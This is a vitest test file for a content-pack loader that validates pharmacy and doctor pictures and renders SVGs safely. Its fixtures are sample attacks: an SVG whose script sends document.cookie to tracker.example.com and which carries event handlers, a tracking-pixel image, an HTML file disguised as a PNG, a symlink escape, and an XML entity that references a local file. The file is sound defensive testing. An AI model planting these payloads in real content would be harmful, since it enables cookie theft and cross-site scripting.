import {
  cpSync,
  mkdirSync,
  mkdtempSync,
  readFileSync,
  rmSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import { fileTypeFromBuffer } from 'file-type';
import { describe, expect, it } from 'vitest';
import { loadPack } from './pack-plugin';

const ROOT = resolve(__dirname, '..');
const SAMPLE_DATA = readFileSync(resolve(ROOT, 'content/sample/pack.json'), 'utf8');

/** A pack folder of its own holding `data` as its data file, and the sample's pictures. */
function packFolder(data: string): string {
  const dir = mkdtempSync(join(tmpdir(), 'halvenor-pack-'));
  cpSync(resolve(ROOT, 'content/sample/images'), join(dir, 'images'), { recursive: true });
  writeFileSync(join(dir, 'pack.json'), data);
  return dir;
}

const SVG_WITH_SCRIPT = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)">
  <script>fetch('https://tracker.example.com/?' + document.cookie)</script>
  <defs><linearGradient id="g"><stop offset="0" stop-color="#0fc1a7"/></linearGradient></defs>
  <rect width="40" height="40" fill="url(#g)" onclick="alert(2)"/>
  <use href="#g"/>
</svg>`;

/** An SVG that shows `inner`, a reference to somewhere else. */
const svgWith = (inner: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="40" height="40">${inner}</svg>`;

describe('reading a content pack for the build', () => {
  it('reads the sample pack', async () => {
    expect((await loadPack('content/sample', ROOT)).pack.doctors).toHaveLength(4);
  });

  it.each([
    ['no data file', null, /^content pack ".*": no pack\.json in /],
    ['a data file that is not JSON', '{ "name": ', /^content pack ".*": pack\.json is not JSON: /],
    [
      'a picture path that names a folder',
      SAMPLE_DATA.replace('"images/doc1.png"', '"images"'),
      /doctors\[0\]\.photo: expected a picture path inside the pack/,
    ],
  ])('stops on %s, naming the pack', async (_, data, message) => {
    const dir = data === null ? mkdtempSync(join(tmpdir(), 'halvenor-pack-')) : packFolder(data);
    await expect(loadPack(dir, ROOT)).rejects.toThrow(message);
  });

  it('takes a folder named like a picture for no picture', async () => {
    const dir = packFolder(SAMPLE_DATA);
    expect((await loadPack(dir, ROOT)).pack.doctors).toHaveLength(4);
    rmSync(join(dir, 'images', 'doc2.png'));
    mkdirSync(join(dir, 'images', 'doc2.png'));
    await expect(loadPack(dir, ROOT)).rejects.toThrow(
      `content pack "${dir}" is not valid:\n  doctors[1].photo: expected a picture file that is there`,
    );
  });

  // Each case changes one picture of the sample: the pharmacies' first, "images/Store-1.png".
  it.each<[string, (dir: string) => void, string]>([
    [
      'a link out of the pack',
      (dir) => {
        rmSync(join(dir, 'images/Store-1.png'));
        symlinkSync(resolve(ROOT, 'package.json'), join(dir, 'images/Store-1.png'));
      },
      "pharmacies[0].picture: expected a picture inside the pack's folder, but the file leads outside it",
    ],
    [
      'an HTML file named .png',
      (dir) =>
        writeFileSync(join(dir, 'images/Store-1.png'), '<!doctype html><script>alert(1)</script>'),
      'pharmacies[0].picture: expected a picture of type image/png, as its name says, but the file holds no picture',
    ],
    [
      'a JPEG named .png',
      (dir) =>
        writeFileSync(
          join(dir, 'images/Store-1.png'),
          Buffer.from('ffd8ffe000104a46494600010100000100010000', 'hex'),
        ),
      'pharmacies[0].picture: expected a picture of type image/png, as its name says, but the file holds image/jpeg',
    ],
  ])('stops on %s, naming the field', async (_, change, message) => {
    const dir = packFolder(SAMPLE_DATA);
    change(dir);
    await expect(loadPack(dir, ROOT)).rejects.toThrow(`is not valid:\n  ${message}`);
  });

  it('ships an SVG picture as a PNG of its pixels: no script, handler or outside address', async () => {
    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
    writeFileSync(join(dir, 'images/store.svg'), SVG_WITH_SCRIPT);
    const { pack, files } = await loadPack(dir, ROOT);
    expect(pack.pharmacies[0].picture).toBe('images/store.svg');
    const shipped = readFileSync(files.get('images/store.svg')!);
    expect((await fileTypeFromBuffer(shipped))?.mime).toBe('image/png');
    for (const left of ['script', 'onload', 'onclick', 'tracker.example.com'])
      expect(shipped.includes(left)).toBe(false);
  });

  const reachesOut =
    'pharmacies[0].picture: expected an SVG picture that refers to nothing outside itself (only #id or data: pictures)';
  it.each([
    [
      'a file named .svg that is no SVG picture',
      '<p>not a picture</p>',
      'pharmacies[0].picture: expected an SVG picture, as its name says, but the file does not read as one',
    ],
    [
      'an SVG showing a picture from an outside host',
      svgWith('<image href="https://tracker.example.com/pixel.png" width="1" height="1"/>'),
      reachesOut,
    ],
    [
      "an SVG showing a file of the build's machine",
      svgWith(
        `<image xlink:href="${resolve(ROOT, 'content/sample/images/doc1.png')}" width="40" height="40"/>`,
      ),
      reachesOut,
    ],
    [
      'an SVG that declares an entity',
      `<!DOCTYPE svg [<!ENTITY p "${resolve(ROOT, 'content/sample/images/doc1.png')}">]>${svgWith('<image href="&p;" width="40" height="40"/>')}`,
      reachesOut,
    ],
  ])('stops on %s', async (_, svg, message) => {
    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
    writeFileSync(join(dir, 'images/store.svg'), svg);
    await expect(loadPack(dir, ROOT)).rejects.toThrow(message);
  });
});
